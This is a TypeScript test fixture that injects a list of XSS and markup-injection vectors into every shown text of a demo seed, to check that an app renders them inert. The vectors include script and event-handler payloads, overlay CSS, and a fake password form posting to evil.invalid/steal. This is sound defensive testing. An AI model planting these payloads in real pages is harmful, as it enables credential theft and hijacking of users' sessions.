// A seed whose every text that the service sends carries markup meant to act: scripts and handlers that would
// set window.__pwned or open a dialog, styles that hide or cover the app's controls, a form that asks for the
// password, pictures and frames from another host. The app must show it all as harmless text.
import { writeFile } from 'node:fs/promises';
import path from 'node:path';
import { generateDemoSeed } from '../../server/db/demo-seed';
import type { SeedData } from '../../server/db/seed-data';

/** A host that must never be asked for anything. */
export const FOREIGN_HOST = 'evil.invalid';

export const HOSTILE_VECTORS = [
  '<style>.switcher{display:none!important}</style>',
  '"><svg onload="window.__pwned=1;alert(1)">',
  '<img src=x onerror="window.__pwned=1">',
  `<form action="http://${FOREIGN_HOST}/steal"><input type="password" name="p"><button>Sign in again</button></form>`,
  `<img src="http://${FOREIGN_HOST}/pixel.gif">`,
  '<script>window.__pwned=1</script>',
  `<iframe src="http://${FOREIGN_HOST}/"></iframe>`,
  '\'"><a href="javascript:window.__pwned=1">tap</a>',
  '<div style="position:fixed;inset:0;z-index:99999;background:red" onclick="window.__pwned=1">cover</div>',
  '${alert(1)}{{constructor.constructor("window.__pwned=1")()}}',
  '<link rel="stylesheet" href="http://evil.invalid/x.css"><base href="http://evil.invalid/">',
  '&lt;b&gt;&amp;<b onmouseover="window.__pwned=1">bold</b>',
];

// Texts the app and the service read as codes, dates or sign-in data rather than show: kept as they are.
const KEPT = new Set([
  'Format', 'EmailAddress', 'Password', 'PasswordHash', 'PaymentType', 'PaymentTypeOriginal', 'CurrentCollectionType',
  'CurrentCollectionStatus', 'CancelType', 'WeekStarting',
]);
const DATE = /^\d{4}-\d{2}-\d{2}(T[\d:.]+Z?)?$/;

/** Appends a vector to every shown text; the vectors take turns, so each reaches every kind of field. */
export function hostileSeed(now: Date): { seed: SeedData; texts: number } {
  const seed = generateDemoSeed(now);
  let n = 0;
  const visit = (value: unknown, key: string): unknown => {
    if (typeof value === 'string') {
      if (KEPT.has(key) || DATE.test(value)) return value;
      return value + HOSTILE_VECTORS[n++ % HOSTILE_VECTORS.length];
    }
    if (Array.isArray(value)) return value.map((v) => visit(v, key));
    if (value && typeof value === 'object') return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, visit(v, k)]));
    return value;
  };
  const hostile = visit(seed, '') as SeedData;
  // The issue's own two rounds: a description that hides the on-route switch, one that covers it.
  const [village, town] = hostile.Distributors[0].Routes;
  village.Description = 'Village<style>.switcher{display:none!important}</style>';
  town.Description = 'Town"><svg onload="window.__pwned=1">';
  return { seed: hostile, texts: n };
}

/** Writes the hostile seed as a seed file in `dir`; answers its path. */
export async function writeHostileSeed(dir: string, now = new Date()): Promise<{ file: string; texts: number }> {
  const { seed, texts } = hostileSeed(now);
  const file = path.join(dir, 'hostile-seed.json');
  await writeFile(file, JSON.stringify(seed));
  return { file, texts };
}
